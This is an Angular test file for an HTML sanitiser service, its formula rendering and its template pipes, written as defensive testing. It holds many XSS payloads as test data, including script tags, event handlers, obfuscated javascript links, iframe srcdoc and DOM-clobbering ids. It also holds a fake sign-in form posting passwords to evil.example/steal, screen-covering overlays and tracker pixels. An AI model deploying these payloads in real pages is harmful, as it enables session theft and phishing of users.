/*
 * Runs HTML and formula text through the sanitising service in a real page and checks what is
 * left, both as a string and as live elements. The sanitiser and the formula renderer load on
 * demand, so the tests fix the output before a load as well as after it. Two profiles are
 * compared: a wide one for back-end HTML and a narrow one for HTML that users write in the editor.
 * The last part drives the same service through the three template pipes. Payloads that manage to
 * run set one flag on window, which therefore has to be deleted before a test that reads it.
 */
import { Component, NgModule, SecurityContext } from '@angular/core';
import { TestBed } from '@angular/core/testing';
import { DomSanitizer } from '@angular/platform-browser';

import Quill from 'quill';

import { environment } from '../../environments/environment';
import { SharedPipesModule } from '../pipes/shared-pipes.module';
import { HtmlSanitizerService } from './html-sanitizer.service';

// Hostile HTML that must come out inert.
const HOSTILE: Array<[string, string]> = [
  ['script element', '<p>ok</p><script>window.__pwned = 1</script>'],
  ['onerror handler', '<img src="x" onerror="window.__pwned = 1">'],
  ['javascript: link', '<a href="javascript:window.__pwned = 1">tap</a>'],
  ['svg onload', '<svg onload="window.__pwned = 1"><circle r="1"></circle></svg>'],
  ['iframe srcdoc', '<iframe srcdoc="<script>parent.__pwned = 1</script>"></iframe>'],
];

/** The markup as the browser parses and writes it back. */
function normalized(html: string): string {
  // Content parsed into a template belongs to a document without a window, so pictures do not load
  // and handlers do not fire. Writing it back evens out quoting and entity spelling, which leaves
  // only real differences when two strings are compared.
  const template = document.createElement('template');
  template.innerHTML = html;
  return template.innerHTML;
}

/**
 * Looks at the serialised text, not at elements, so the bare word "onerror" in visible text would
 * fail too, while an escaped "&lt;script" passes.
 */
function inert(html: string): void {
  expect(html).not.toMatch(/<script|onerror|onload|javascript:|<iframe/i);
}

describe('HtmlSanitizerService', () => {
  let service: HtmlSanitizerService;

  // TestBed builds a new injector for each test, so the service starts unloaded and a test that
  // needs a library has to await its load first.
  beforeEach(() => {
    service = TestBed.inject(HtmlSanitizerService);
  });

  describe('before the sanitiser has loaded', () => {
    // Until the load, a "<" anywhere decides the result: 'a < b' gives an empty string although it
    // holds no tag. Text without one comes back unchanged, entities included, so 'a &amp; b' is
    // not decoded.
    it.each<[string, unknown, string]>([
      ['plain text as it is', 'a &amp; b', 'a &amp; b'],
      ['nothing for markup', '<p><b>bold</b></p>', ''],
      ['nothing for a lone "<"', 'a < b', ''],
      ['nothing for an absent value', undefined, ''],
      ...HOSTILE.map(([label, html]): [string, unknown, string] => [`nothing for a ${label}`, html, '']),
    ])('clean gives %s', (_label, html, expected) => {
      // Guards the case itself: with the sanitiser already loaded, the next line would be testing
      // the other path.
      expect(service.sanitizerReady).toBe(false);
      expect(service.clean(html)).toBe(expected);
    });

    it('hands out plain strings, never trusted markup, and trusts only cleaned HTML once loaded', async () => {
      expect(service.sanitize('<b>x</b>')).toBe('');
      // The formula is left out and only the spaces around it stay, hence the two spaces before
      // the blank; /dash turns into six underscores.
      expect(service.markup('a /eqtnx^2 /dash')).toBe('a  ______ ');
      // Read before the load, because the test only requires that loading raises the number, not
      // by how much.
      const before = service.revision;
      await service.loadSanitizer();
      expect(service.sanitizerReady).toBe(true);
      expect(service.revision).toBeGreaterThan(before);
      const trusted = service.sanitize('<b>x</b><script>1</script>');
      // The type is checked before unwrapping: Angular would also accept a plain string on the
      // next line and sanitise it itself, which would hide a missing wrapper. For a wrapped value
      // it returns the string inside, which here shows that the script was removed before
      // wrapping.
      expect(typeof trusted).toBe('object');
      expect(TestBed.inject(DomSanitizer).sanitize(SecurityContext.HTML, trusted)).toBe('<b>x</b>');
    });
  });

  it.each(HOSTILE)('clean removes a %s', async (_label, html) => {
    await service.loadSanitizer();
    inert(service.clean(html));
  });

  it('keeps ordinary formatting, styles and SVG', async () => {
    await service.loadSanitizer();
    const html =
      '<b>bold</b> <i>it</i> <span class="x" style="color: red">red</span> <svg viewBox="0 0 1 1"><path d="M0 0"></path></svg>';
    // Looks for fragments instead of comparing the whole string, so attribute order and spacing of
    // the output do not matter here.
    const out = service.clean(html);
    expect(out).toContain('<b>bold</b>');
    expect(out).toContain('class="x"');
    expect(out).toContain('style="color: red"');
    expect(out).toContain('<path d="M0 0"></path>');
    // An absent value gives an empty string after the load as well, not the text "undefined".
    expect(service.clean(undefined)).toBe('');
  });

  it('renders formulas inline in a sentence, and on a line of their own only where the text sets them so', async () => {
    await service.loadFormulas();
    expect(service.formulasReady).toBe(true);
    // The doubled backslashes are JavaScript escapes; the service receives \frac and \sqrt. The
    // root is what brings an svg element into the output, since the renderer draws its sign that
    // way.
    const inline = service.markupText('Find /eqtn\\frac{a}{b} and /eqtn\\sqrt{x} /dash');
    expect(inline).toContain('class="katex"');
    expect(inline).not.toContain('katex-display');
    expect(inline).toContain('<svg');
    // The renderer can add a MathML copy of each formula; its absence shows that only the HTML
    // form is asked for.
    expect(inline).not.toContain('katex-mathml');
    expect(inline).toContain('______');
    expect(inline).not.toContain('/eqtn');
    // The first formula shares its line with words and stays inline, the second stands alone after
    // the line break. Hence one display wrapper but two formulas: the pattern class="katex" with
    // its closing quote does not match the wrapper's katex-display.
    const display = service.markupText('Find /eqtn\\frac{a}{b} where\n /eqtn\\frac{a}{b} ');
    expect(display.match(/katex-display/g)).toHaveLength(1);
    expect(display.match(/class="katex"/g)).toHaveLength(2);
  });

  it('keeps finished markup by text, never the placeholder shown before the renderer is in', async () => {
    // The sanitiser has to be in first, because without it any markup, the placeholder included,
    // would come out empty.
    await service.loadSanitizer();
    // The spy still calls the real method; it only counts how often markup is worked out anew.
    const clean = vi.spyOn(service, 'clean');
    const text = 'Find /eqtn\\frac{a}{b}';
    expect(service.markupText(text)).toContain('formula-pending');
    await service.loadFormulas();
    const done = service.markupText(text);
    expect(done).toContain('class="katex"');
    expect(service.markupText(text)).toBe(done);
    // One call for the placeholder and one for the finished formula. The third markupText call
    // adds none, so it was answered from the kept result; had the placeholder been kept, the
    // second call would have returned it and no formula would appear.
    expect(clean).toHaveBeenCalledTimes(2);
  });

  it('keeps a formula the renderer rejects as typed, and untrusted commands inert', async () => {
    // Silences the expected error output and records it, so that the log can be asserted as well.
    const log = vi.spyOn(console, 'error').mockImplementation(() => undefined);
    await service.loadFormulas();
    // The brace is left open, so the renderer throws. The reader then gets the typed source back,
    // with the space that follows each word in this output.
    expect(service.markupText('/eqtn\\frac{a')).toBe('/eqtn\\frac{a ');
    expect(log).toHaveBeenCalledWith('Conversion Error', expect.any(String));
    inert(service.markupText('/eqtn\\href{javascript:alert(1)}{x}'));
    log.mockRestore();
  });

  describe('shown in the page', () => {
    let root: HTMLElement;

    // The holder must be attached to the document: styles take effect and ids become window
    // properties only for connected elements. The flag lives on window, which outlasts a single
    // test, so a value left by an earlier one would make this one fail.
    beforeEach(async () => {
      await service.loadSanitizer();
      root = document.body.appendChild(document.createElement('div'));
      delete (window as unknown as Record<string, unknown>)['__pwned'];
    });

    afterEach(() => root.remove());

    /** Cleans and shows the payload, then gives failed pictures and frames time to fire their handlers. */
    async function show(html: string): Promise<HTMLElement> {
      // Script elements set through innerHTML do not run by themselves, so the payloads that can
      // really act here are handlers, frames and links. Load errors arrive later, which is why the
      // flag may be read only after the pause.
      root.innerHTML = service.clean(html);
      await new Promise((resolve) => setTimeout(resolve, 50));
      return root;
    }

    // Each row holds a label, a payload and a check on the shown elements; the flag is tested once
    // for every row in the body below.
    it.each<[string, string, (shown: HTMLElement) => void]>([
      [
        'a fake sign-in form',
        '<form action="https://evil.example/steal" method="post"><p>Session expired</p><input type="email"><input name="password" type="password"><textarea></textarea><select><option>x</option></select><button type="submit">Sign in</button></form>',
        (shown) => {
          // The controls go but the words around them stay, so removing a form does not swallow
          // its text.
          expect(shown.querySelector('form, input, textarea, select, option, button')).toBeNull();
          expect(shown.textContent).toContain('Session expired');
        },
      ],
      [
        'a style element that restyles the app',
        '<style>body { visibility: hidden }</style><svg><style>*{display:none}</style></svg><p>text</p>',
        (shown) => {
          // Both style elements must go, the one inside svg too. The computed visibility of the
          // body shows the effect on the page itself, whatever the markup looks like.
          expect(shown.querySelector('style')).toBeNull();
          expect(getComputedStyle(document.body).visibility).toBe('visible');
        },
      ],
      [
        'an overlay over the whole screen',
        '<div style="position: fixed; inset: 0; z-index: 99999; background: white; color: red">Sign in again</div><span style="position:absolute !important;top:0">x</span><b style="posit\\69 on: sticky">y</b>',
        (shown) => {
          // Computed styles are used because the spellings differ: \69 is a CSS escape for the
          // letter i, so the browser reads "posit\69 on" as position, while a search for that word
          // in the text would miss it.
          for (const el of Array.from(shown.querySelectorAll<HTMLElement>('div, span, b'))) {
            expect(getComputedStyle(el).position).toBe('static');
            expect(el.style.zIndex).toBe('');
          }
          // The colour survives from the same attribute that lost its position, so the filter
          // works by property and does not drop the whole style.
          expect((shown.querySelector('div') as HTMLElement).style.color).toBe('red');
        },
      ],
      [
        'ids and names that shadow globals',
        '<img id="appSettings" src="data:,"><a name="location">a</a><p id="__pwned">p</p>',
        (shown) => {
          // Browsers expose elements with an id as properties of window, so id="appSettings" would
          // answer for a global of that name. The paragraph with the id __pwned would likewise
          // make the flag check at the end fail.
          expect(shown.querySelector('[id], [name]')).toBeNull();
          expect((window as unknown as Record<string, unknown>)['appSettings']).toBeUndefined();
        },
      ],
      [
        'an onerror handler',
        '<img src="x" onerror="window.__pwned = 1">',
        (shown) => expect(shown.querySelector('img')?.getAttribute('onerror')).toBeFalsy(),
      ],
      [
        'a javascript: link',
        '<a href="javascript:window.__pwned = 1">tap</a>',
        (shown) => expect(shown.querySelector('a')?.getAttribute('href')).toBeFalsy(),
      ],
      [
        'an iframe srcdoc',
        '<iframe srcdoc="<script>parent.__pwned = 1</script>"></iframe>',
        (shown) => expect(shown.querySelector('iframe')).toBeNull(),
      ],
      [
        'an SVG use of outside markup',
        '<svg><use href="data:image/svg+xml,%3Csvg id=%22x%22 xmlns=%22http://www.w3.org/2000/svg%22%3E%3C/svg%3E#x"></use><use xlink:href="#appSettings"></use></svg>',
        (shown) => expect(shown.querySelector('use')).toBeNull(),
      ],
    ])('%s does nothing', async (_label, html, check) => {
      // The check gets the elements after the pause, and the flag is read last, so handlers that
      // fire late are still noticed.
      check(await show(html));
      expect((window as unknown as Record<string, unknown>)['__pwned']).toBeUndefined();
    });

    // A relative position passes unchanged, unlike the fixed, absolute and sticky ones in the
    // overlay case. Both sides are normalised, so the comparison is about content and not about
    // how the sanitiser writes it.
    it('keeps tables, lists, pictures and text formatting', () => {
      const html =
        '<table><tbody><tr><td style="text-align: center">1</td></tr></tbody></table><ol><li><u>one</u></li></ol><img src="https://example.com/a.png" alt="a"><p style="color: blue; position: relative">p</p>';
      expect(normalized(service.clean(html))).toBe(normalized(html));
    });

    // The samples cover different kinds of renderer output: drawn svg parts for roots and arrows,
    // inline styles for colours and rules, and tables of cells for the matrix. If the filter
    // dropped one of them, the formula would be shown broken without any error.
    it.each([
      '\\frac{a}{b}',
      '\\sqrt{x^2+1}',
      '\\int f(x)\\,dx',
      '\\oiint_S F',
      '\\overrightarrow{AB}',
      '\\begin{matrix}1&2\\\\3&4\\end{matrix}',
      '\\color{red}{x}',
      '\\rule{1em}{2em}',
      '\\not=',
      '\\hat{\\theta}',
    ])("keeps the renderer's markup of %s intact", async (tex) => {
      const katex = (await import('katex')).default;
      // With throwOnError a mistyped sample fails the test; otherwise the renderer would return
      // error markup and the comparison could pass on that.
      const html = katex.renderToString(tex, { displayMode: true, throwOnError: true, trust: false, output: 'html' });
      expect(normalized(service.clean(html))).toBe(normalized(html));
    });
  });

  it.each(HOSTILE)('markup removes a %s', async (_label, html) => {
    // Checked twice because the two states take different paths: before the load there is no
    // sanitiser to filter the markup, afterwards the result depends on what it removes.
    inert(service.markupText(html));
    await service.loadSanitizer();
    inert(service.markupText(html));
  });
});

/** A picture in the app's own uploads, as the page resolves the API address. */
const UPLOADED = new URL('uploads/0123456789abcdef01234567.png', new URL(environment.apiUrl, document.baseURI)).href;
/**
 * The host has to match the /evil|tracker/ filter that is applied to the page's resource log
 * further down, or a request to it would go unnoticed.
 */
const ELSEWHERE = 'https://tracker.example/pixel.png';
const PNG_DATA =
  'data:image/png;base64,iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAYAAAAfFcSJAAAADUlEQVR42mP8z8BQDwAEhQGAhKmMIQAAAABJRU5ErkJggg==';

// Covers the narrow profile, cleanWritten. Payloads are shown in a small box and measured there,
// then real editor output is sent through to prove that the strict rules do not damage what the
// composers produce.
describe('written HTML (posts, answers, discussion entries)', () => {
  let service: HtmlSanitizerService;
  let box: HTMLElement;

  beforeEach(async () => {
    service = TestBed.inject(HtmlSanitizerService);
    await service.loadSanitizer();
    // A small box in the middle of a phone-sized page, as a post's text sits on its screen.
    box = document.body.appendChild(document.createElement('div'));
    box.className = 'written-html';
    // The offsets leave free page on the left and above, and the narrow width leaves some on the
    // right, so an element that escapes in any direction gets coordinates outside the box.
    Object.assign(box.style, { position: 'absolute', left: '40px', top: '120px', width: '240px' });
    delete (window as unknown as Record<string, unknown>)['__pwned'];
  });

  afterEach(() => box.remove());

  /** Shows the cleaned payload in the box; every element's box must lie inside it and nothing may carry a style. */
  async function shown(html: string): Promise<HTMLElement> {
    box.innerHTML = service.cleanWritten(html);
    await new Promise((resolve) => setTimeout(resolve, 30));
    // Measured after the pause, when late loads have had time to change the layout. Both
    // rectangles are relative to the viewport and can be compared directly.
    const outer = box.getBoundingClientRect();
    for (const el of Array.from(box.querySelectorAll<HTMLElement>('*'))) {
      const r = el.getBoundingClientRect();
      // Passed as the message of every assertion in the loop, since a bare number would not tell
      // which element failed.
      const where = `${el.outerHTML.slice(0, 80)} at ${r.left},${r.top} ${r.width}x${r.height}`;
      // Half a pixel of tolerance absorbs fractional layout sizes; anything beyond it counts as
      // leaving the box.
      expect(r.left, where).toBeGreaterThanOrEqual(outer.left - 0.5);
      expect(r.right, where).toBeLessThanOrEqual(outer.right + 0.5);
      expect(r.top, where).toBeGreaterThanOrEqual(outer.top - 0.5);
      expect(r.bottom, where).toBeLessThanOrEqual(outer.bottom + 0.5);
      expect(el.hasAttribute('style'), where).toBe(false);
      expect(getComputedStyle(el).position, where).toBe('static');
      expect(getComputedStyle(el).backgroundImage, where).toBe('none');
    }
    return box;
  }

  // Reads the attribute and not the src property, which would return a resolved address and hide
  // what the sanitiser actually wrote.
  const pictures = (root: HTMLElement) =>
    Array.from(root.querySelectorAll('img')).map((img) => img.getAttribute('src'));
  // An anchor that lost its address gives null, so the list keeps one entry per link and its order
  // can be compared.
  const links = (root: HTMLElement) => Array.from(root.querySelectorAll('a')).map((a) => a.getAttribute('href'));

  it.each<[string, string, (root: HTMLElement) => void]>([
    [
      'an open dialog over the screen',
      '<dialog open style="position:fixed;inset:0;width:100vw;height:100vh;z-index:99999">Sign in again</dialog><p>after</p>',
      (root) => {
        // Only the element is dropped; its text remains as ordinary content in the box.
        expect(root.querySelector('dialog')).toBeNull();
        expect(root.textContent).toContain('Sign in again');
      },
    ],
    [
      'a padded link that fills the screen',
      '<a href="https://evil.example/" style="display:block;position:fixed;top:0;left:0;padding:100vh 100vw">tap</a>',
      (root) => expect(links(root)).toEqual(['https://evil.example/']),
    ],
    [
      'positioning by style in all its spellings',
      '<p style="position:absolute;top:0">a</p><span style="posit\\69 on: sticky; top: 0">b</span><b style="transform: translate(-500px, -500px)">c</b><i style="margin-top:-9999px">d</i>',
      (root) => expect(root.textContent).toBe('abcd'),
    ],
    [
      "the app's own classes that position or hide",
      '<p class="visually-hidden">a</p><p class="ion-page">b</p><span class="ql-clipboard ql-ui">c</span><p class="ql-align-center ion-page">d</p>',
      (root) => {
        // Classes are filtered one by one: "ql-align-center ion-page" keeps its first name. The
        // other three elements do not turn up at all, so an attribute with no permitted name left
        // is removed and not written as class="".
        expect(Array.from(root.querySelectorAll('[class]')).map((el) => el.getAttribute('class'))).toEqual([
          'ql-align-center',
        ]);
      },
    ],
    [
      'details, forms and their controls',
      '<details open><summary>More</summary><div style="position:fixed;inset:0">x</div></details><form action="https://evil.example"><input type="image" src="https://evil.example/i.png"><button popover>Sign in</button></form>',
      (root) => expect(root.querySelector('details, summary, form, input, button, [popover]')).toBeNull(),
    ],
    [
      'frames, objects, embeds and SVG',
      '<iframe src="https://evil.example" width="2000" height="2000"></iframe><object data="https://evil.example/o.swf"></object><embed src="https://evil.example/e.swf"><svg width="2000" height="2000"><rect width="2000" height="2000"></rect><image href="https://evil.example/s.png"></image></svg><p>text</p>',
      (root) => {
        // The exact text also shows that nothing from inside the frame, object or drawing leaks
        // out as words.
        expect(root.querySelector('iframe, object, embed, svg, image')).toBeNull();
        expect(root.textContent).toBe('text');
      },
    ],
    [
      'style sheets and CSS backgrounds',
      '<style>body{background:url(https://evil.example/b.png)}</style><link rel="stylesheet" href="https://evil.example/s.css"><p style="background-image:url(https://evil.example/p.png)">a</p><table background="https://evil.example/t.png"><tbody><tr><td background="https://evil.example/c.png">b</td></tr></tbody></table>',
      (root) => {
        // Tables belong to the wide profile only, so here the table goes together with its
        // background attributes, which would otherwise load pictures.
        expect(root.querySelector('style, link, table, [background]')).toBeNull();
        expect(getComputedStyle(document.body).backgroundImage).toBe('none');
      },
    ],
    [
      'links that run or carry code',
      '<a href="javascript:window.__pwned=1">a</a><a href=" JAVASCRIPT:window.__pwned=1">b</a><a href="java&#x09;script:window.__pwned=1">c</a><a href="data:text/html,<script>parent.__pwned=1</script>">d</a><a href="vbscript:x">e</a><a href="/tabs/forum">f</a><a href="mailto:help@example.com">g</a><a href="http://example.com/a" target="_top" onclick="window.__pwned=1">h</a>',
      (root) => {
        // Of eight links two keep their address. The third hides a tab inside its scheme, which
        // URL parsers ignore, so it would run like the first. The sixth is a path within the app,
        // and that is refused as well: written links may only lead out.
        expect(links(root)).toEqual([
          null,
          null,
          null,
          null,
          null,
          null,
          'mailto:help@example.com',
          'http://example.com/a',
        ]);
        expect(root.querySelector('a[onclick], a[target="_top"]')).toBeNull();
        // Clicking fires any handler that was left on them, and the flag is read afterwards. Links
        // that kept an address are skipped, since following them could take the test page away.
        for (const a of Array.from(root.querySelectorAll<HTMLElement>('a:not([href])'))) a.click();
      },
    ],
    [
      'pictures from other sites',
      `<img src="${ELSEWHERE}"><img src="//tracker.example/p.png"><img src="http://tracker.example/api/uploads/0123456789abcdef01234567.png"><img src="${UPLOADED}" srcset="${ELSEWHERE} 2x"><picture><source srcset="${ELSEWHERE}"><img src="${UPLOADED}"></picture><video poster="${ELSEWHERE}"></video><img src="data:image/svg+xml,%3Csvg xmlns='http://www.w3.org/2000/svg'/%3E"><img src="${new URL('/api/uploads/../students/me', document.baseURI).href}">`,
      (root) => {
        // Eight img elements go in and two come out: the one whose srcset is removed and the one
        // inside picture. The third shows that an upload path on another host is not enough. The
        // last address resolves to /api/students/me before it is sent in, so it no longer lies
        // under uploads.
        expect(pictures(root)).toEqual([UPLOADED, UPLOADED]);
        expect(root.querySelector('[srcset], picture, source, video')).toBeNull();
      },
    ],
    [
      'an uploaded picture given every size',
      `<a href="https://evil.example/"><img src="${UPLOADED}" width="4000" height="4000" style="width:100vw;height:100vh"></a>`,
      (root) => {
        // The size attributes are separate from style, which the shared loop already checks, so
        // they need a test of their own.
        expect(root.querySelector('img')?.hasAttribute('width')).toBe(false);
        expect(root.querySelector('img')?.hasAttribute('height')).toBe(false);
      },
    ],
    [
      'custom elements of the screen kit and attributes that shadow or handle',
      '<ion-modal is-open="true"><p>inside</p></ion-modal><p id="appSettings" name="x" onmouseover="window.__pwned=1" data-x="1" aria-hidden="true" contenteditable="true" tabindex="0">p</p>',
      (root) => {
        expect(root.querySelector('ion-modal')).toBeNull();
        expect(root.querySelector('p:not([class])')?.getAttributeNames()).toEqual([]);
      },
    ],
  ])('%s stays inside its box', async (_label, html, check) => {
    // The helper has already measured every element by the time the row's own check starts.
    check(await shown(html));
    expect((window as unknown as Record<string, unknown>)['__pwned']).toBeUndefined();
    // The browser logs the resources a page requests, so this catches a fetch that leaves no trace
    // in the markup. The log belongs to the page and not to one test, so a request made by an
    // earlier row can show up here too.
    expect(
      performance
        .getEntriesByType('resource')
        .map((e) => e.name)
        .filter((name) => /evil|tracker/.test(name)),
    ).toEqual([]);
  });

  /** The editor's semantic HTML of a document, as the composers send it. */
  function editorOutput(ops: object[]): string {
    // Real editor output is used, so an editor upgrade that changes its markup shows up as a
    // failure here and not as lost formatting on screen. The host is removed in finally, which
    // keeps a throwing case from leaving an editor in the page.
    const host = document.body.appendChild(document.createElement('div'));
    try {
      const quill = new Quill(host);
      quill.setContents(ops);
      return quill.getSemanticHTML();
    } finally {
      host.remove();
    }
  }

  // In the editor's format a line style sits on the newline that ends the line: 'One' followed by
  // a newline with header 1 becomes a first-level heading. Character styles sit on the text
  // itself.
  it.each<[string, object[]]>([
    [
      'bold, italic, underline, strike',
      [
        { insert: 'b', attributes: { bold: true } },
        { insert: 'i', attributes: { italic: true } },
        { insert: 'u', attributes: { underline: true } },
        { insert: 's', attributes: { strike: true } },
        { insert: '\n' },
      ],
    ],
    [
      'inline code, subscript and superscript',
      [
        { insert: 'x', attributes: { code: true } },
        { insert: '2', attributes: { script: 'sub' } },
        { insert: '3', attributes: { script: 'super' } },
        { insert: '\n' },
      ],
    ],
    [
      'links out',
      [
        { insert: 'site', attributes: { link: 'https://example.com/a?b=1' } },
        { insert: ' ' },
        { insert: 'plain', attributes: { link: 'http://example.org' } },
        { insert: ' ' },
        { insert: 'mail', attributes: { link: 'mailto:a@example.com' } },
        { insert: '\n' },
      ],
    ],
    [
      'headings and a quote',
      [
        { insert: 'One' },
        { insert: '\n', attributes: { header: 1 } },
        { insert: 'Two' },
        { insert: '\n', attributes: { header: 2 } },
        { insert: 'Said' },
        { insert: '\n', attributes: { blockquote: true } },
      ],
    ],
    [
      'bullet, numbered and checked lists, indented',
      [
        { insert: 'a' },
        { insert: '\n', attributes: { list: 'bullet' } },
        { insert: 'b' },
        { insert: '\n', attributes: { list: 'bullet', indent: 1 } },
        { insert: 'c' },
        { insert: '\n', attributes: { list: 'ordered' } },
        { insert: 'd' },
        { insert: '\n', attributes: { list: 'checked' } },
      ],
    ],
    [
      'a code block',
      [
        { insert: 'x = 1' },
        { insert: '\n', attributes: { 'code-block': 'plain' } },
        { insert: 'y <b> 2' },
        { insert: '\n', attributes: { 'code-block': 'plain' } },
      ],
    ],
    [
      'alignment, direction, size and font',
      [
        { insert: 'big', attributes: { size: 'large' } },
        { insert: 'mono', attributes: { font: 'monospace' } },
        { insert: '\n', attributes: { align: 'center', direction: 'rtl' } },
      ],
    ],
    ['an uploaded picture', [{ insert: 'see ' }, { insert: { image: UPLOADED } }, { insert: '\n' }]],
    ['a pasted picture', [{ insert: { image: PNG_DATA } }, { insert: '\n' }]],
  ])("keeps the editor's %s as written", (_label, ops) => {
    const html = editorOutput(ops);
    // Pictures without a text gain an empty one; nothing else changes.
    expect(normalized(service.cleanWritten(html)).replaceAll(' alt=""', '')).toBe(normalized(html));
  });

  // Each row pairs an input with the exact output. Together they show what is rewritten and not
  // just removed: an upload's path becomes a full address, a missing alt becomes empty, and a link
  // is trimmed and given a target and rel.
  it.each<[string, string, string]>([
    [
      'an older code block',
      '<pre class="ql-syntax" spellcheck="false">a &lt; b\n</pre>',
      '<pre class="ql-syntax">a &lt; b\n</pre>',
    ],
    [
      "the editor's own list markup",
      '<ol><li data-list="bullet"><span class="ql-ui" contenteditable="false"></span>one</li><li data-list="ordered" class="ql-indent-1">two</li></ol>',
      '<ol><li data-list="bullet"><span></span>one</li><li data-list="ordered" class="ql-indent-1">two</li></ol>',
    ],
    [
      'a relative address of our uploads',
      `<p><img src="${new URL(UPLOADED).pathname}" alt="board"></p>`,
      `<p><img src="${UPLOADED}" alt="board"></p>`,
    ],
    ['a picture without a text', `<p><img src="${UPLOADED}"></p>`, `<p><img src="${UPLOADED}" alt=""></p>`],
    [
      "a link without the editor's target",
      '<a href=" https://example.com">x</a>',
      '<a href="https://example.com" target="_blank" rel="noopener noreferrer">x</a>',
    ],
    ['text only', 'a &amp; b', 'a &amp; b'],
  ])('shows %s as the editor would', (_label, html, expected) => {
    // Compared without normalising, so attribute order and quoting count as well.
    expect(service.cleanWritten(html)).toBe(expected);
  });

  it.each<[string, string, string]>([
    [
      'a link as its text',
      '<p>see <a href="https://example.com"><b>the table</b></a></p>',
      '<p>see <b>the table</b></p>',
    ],
    [
      'the rest of the profile',
      `<p style="position:fixed">x</p><a href="javascript:1">y</a><img src="${ELSEWHERE}">`,
      '<p>x</p>y',
    ],
  ])('shows on a card %s', (_label, html, expected) => {
    // The preview comes wrapped for Angular, and asking for the HTML context returns the string
    // inside. A link is replaced by its content, so bold text within it stays bold; the rest
    // follows the narrow profile, which leaves no trace of the foreign picture.
    expect(TestBed.inject(DomSanitizer).sanitize(SecurityContext.HTML, service.writtenPreview(html))).toBe(expected);
  });

  // The same input under both profiles: the wide one returns the table with its class and style,
  // the narrow one only the cell's text, 1.
  it('leaves back-end HTML its wider profile', () => {
    const html = '<table><tbody><tr><td class="x" style="color: red">1</td></tr></tbody></table>';
    expect(normalized(service.clean(html))).toBe(normalized(html));
    expect(service.cleanWritten(html)).toBe('1');
  });
});

/**
 * Binds one div to each pipe, with a class letter to find it by. safeHTML and writtenHTML share
 * one input, so their results can be compared side by side.
 */
@Component({
  standalone: false,
  template: `<div class="m" [innerHTML]="text | markup"></div>
    <div class="s" [innerHTML]="html | safeHTML"></div>
    <div class="w" [innerHTML]="html | writtenHTML"></div>`,
})
class HostComponent {
  text: string | undefined = 'x /eqtnx^2';
  html = '';
}

/**
 * A component that is not standalone gets its pipes from the module declaring it, so the shared
 * pipes have to be imported here and not in the component.
 */
@NgModule({ declarations: [HostComponent], imports: [SharedPipesModule] })
class HostModule {}

describe('markup, safeHTML and writtenHTML pipes', () => {
  beforeEach(() => {
    TestBed.configureTestingModule({ imports: [HostModule] });
    delete (window as unknown as Record<string, unknown>)['__pwned'];
  });

  // The text stays the same between the two passes, so the pipe itself has to notice that the
  // renderer has arrived. Angular skips a pure pipe whose input has not changed, and the formula
  // would then not appear.
  it('shows the formula once the lazily loaded renderer has arrived', async () => {
    const fixture = TestBed.createComponent(HostComponent);
    fixture.detectChanges();
    await TestBed.inject(HtmlSanitizerService).loadFormulas();
    fixture.detectChanges();
    const el = (fixture.nativeElement as HTMLElement).querySelector('.m') as HTMLElement;
    expect(el.querySelector('.katex')).not.toBeNull();
    expect(el.textContent).toContain('x');

    // A new text replaces the formula completely; the trailing space follows the last word, as in
    // the service's own output.
    fixture.componentInstance.text = 'a /dash b';
    fixture.detectChanges();
    expect(el.innerHTML).toBe('a ______ b ');

    fixture.componentInstance.text = undefined;
    fixture.detectChanges();
    expect(el.innerHTML).toBe('');
  });

  // Before the load the three divs are empty because each payload contains a "<". Nothing but the
  // load changes before the second pass, so what appears then has gone through the sanitiser.
  it.each(HOSTILE)('no pipe lets a %s through, before or after the sanitiser loads', async (_label, html) => {
    const fixture = TestBed.createComponent(HostComponent);
    fixture.componentInstance.text = html;
    fixture.componentInstance.html = html;
    fixture.detectChanges();
    const root = fixture.nativeElement as HTMLElement;
    expect(root.querySelector('.m')?.innerHTML).toBe('');
    expect(root.querySelector('.s')?.innerHTML).toBe('');
    expect(root.querySelector('.w')?.innerHTML).toBe('');
    await TestBed.inject(HtmlSanitizerService).loadSanitizer();
    fixture.detectChanges();
    inert(root.innerHTML);
    expect((window as unknown as Record<string, unknown>)['__pwned']).toBeUndefined();
  });

  it('shows text only until the sanitiser arrives, then the formatted markup', async () => {
    const fixture = TestBed.createComponent(HostComponent);
    fixture.componentInstance.text = 'plain /dash words';
    fixture.componentInstance.html = '<p><b>Hello</b> <a href="https://example.com">link</a></p>';
    fixture.detectChanges();
    const m = (fixture.nativeElement as HTMLElement).querySelector('.m') as HTMLElement;
    const s = (fixture.nativeElement as HTMLElement).querySelector('.s') as HTMLElement;
    const w = (fixture.nativeElement as HTMLElement).querySelector('.w') as HTMLElement;
    // This text holds no "<", so it can be shown at once, while the two HTML inputs have to wait.
    expect(m.textContent).toBe('plain ______ words ');
    expect(s.innerHTML).toBe('');
    expect(w.innerHTML).toBe('');

    await TestBed.inject(HtmlSanitizerService).loadSanitizer();
    fixture.detectChanges();
    expect(s.querySelector('b')?.textContent).toBe('Hello');
    expect(s.querySelector('a')?.getAttribute('href')).toBe('https://example.com');
    expect(w.querySelector('b')?.textContent).toBe('Hello');
    // The input sets no target; the narrow profile adds it, which tells this pipe's result from
    // that of safeHTML.
    expect(w.querySelector('a')?.getAttribute('target')).toBe('_blank');

    // Markup typed into the text now appears formatted; before the load the same string would have
    // been shown as nothing.
    fixture.componentInstance.text = 'x <i>it</i>';
    fixture.detectChanges();
    expect(m.querySelector('i')?.textContent).toBe('it');
  });
});
